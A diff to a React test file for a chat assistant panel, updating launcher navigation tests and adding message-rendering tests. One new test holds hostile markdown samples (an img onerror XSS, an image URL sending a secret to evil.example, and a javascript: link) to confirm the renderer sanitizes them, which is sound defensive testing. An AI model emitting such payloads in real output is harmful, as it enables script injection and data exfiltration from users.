@@ -25,7 +25,7 @@ function shown(
   );
   const view = render(wrap(<AssistantPanel {...props} />));
   const redraw = (next: AssistantPanelProps) => view.rerender(wrap(<AssistantPanel {...next} />));
-  return { handle, props, view, client, redraw };
+  return { handle, props, view, client, redraw, navigator };
 }
 
 const composer = () => screen.queryByTestId("assistant-composer") as HTMLTextAreaElement | null;
@@ -85,19 +85,21 @@ describe("AssistantPanel", () => {
   it("the launcher opens only when the before-expand step agrees; a back press is the host's", async () => {
     let allow = false;
     const beforeExpand = async () => allow;
-    const { handle } = shown({ fullScreenLauncher: true, panelKey: "mtg_0001", beforeExpand });
+    const { handle, navigator } = shown({ fullScreenLauncher: true, panelKey: "mtg_0001", beforeExpand });
     const button = await screen.findByTestId("mtg_0001");
     expect(button.getAttribute("aria-label")).toBe("Chat about this meeting");
     await act(async () => fireEvent.click(button));
-    expect(screen.queryByTestId("assistant-panel-dialog")).toBeNull();
+    expect(navigator.depth).toBe(0);
 
     allow = true;
     await act(async () => fireEvent.click(button));
-    expect(screen.getByTestId("assistant-panel-dialog")).toBeTruthy();
+    expect(navigator.currentName).toBe("assistant-full-screen");
     // A launcher leaves back presses to the host's other panel.
     expect(handle.handleBack()).toBe(false);
-    fireEvent.click(screen.getByRole("button", { name: "Close" }));
-    await waitFor(() => expect(screen.queryByTestId("assistant-panel-dialog")).toBeNull());
+    await act(async () => navigator.pop());
+    expect(navigator.depth).toBe(0);
+    // The launcher never shows a docked card.
+    expect(screen.queryByTestId("assistant-composer-panel")).toBeNull();
   });
 
   it("drawn again after it was gone, the panel brings back its scope's draft", () => {
@@ -160,5 +162,45 @@ describe("AssistantPanel", () => {
     });
     // The send runs: no card acts.
     await waitFor(() => expect(screen.queryByTestId("note-edit-confirm")).toBeNull());
+  });
+});
+
+describe("AssistantPanel messages", () => {
+  const hostile = [
+    "<img src=x onerror=alert(1)>",
+    "![leak](https://evil.example/p.png?q=secret)",
+    "[run](javascript:alert(1))",
+  ].join("\n\n");
+
+  it("draws an answer's markdown without HTML, images or web-view navigation", async () => {
+    const messages = [{ id: "a1", role: "assistant", content: hostile }];
+    shown({ meetingId: null, pageForm: true }, { sessionId: "s1", messages });
+    const body = await screen.findByTestId("assistant-selectable-a1");
+    await waitFor(() => expect(body.textContent).toContain("<img src=x onerror=alert(1)>"));
+    expect(body.querySelector("img")).toBeNull();
+    expect(body.textContent).toContain("leak");
+    for (const anchor of body.querySelectorAll("a"))
+      expect(anchor.getAttribute("href")).not.toMatch(/^javascript:/i);
+  });
+
+  it("labels speakers; only answers get cards, the copy button and, with a stored id, feedback", async () => {
+    const messages = [
+      { id: "u1", role: "user", content: "Hi", createdAgent: { title: "Digest" } },
+      {
+        id: "a1",
+        role: "assistant",
+        content: "Done",
+        createdAgent: { title: "Digest" },
+        emailReview: { to: [] },
+      },
+      { id: "stream-draft", role: "assistant", content: "Still typing" },
+    ];
+    shown({ meetingId: null, pageForm: true }, { sessionId: "s1", messages });
+    await screen.findByText("Still typing");
+    expect(screen.getAllByText("You")).toHaveLength(1);
+    expect(screen.getAllByText("Quorvel")).toHaveLength(2);
+    expect(screen.getAllByRole("button", { name: "Open Agents · Digest" })).toHaveLength(1);
+    expect(screen.getByText("Draft · not sent")).toBeTruthy();
+    expect(screen.getAllByRole("button", { name: "Copy response" })).toHaveLength(2);
   });
 });
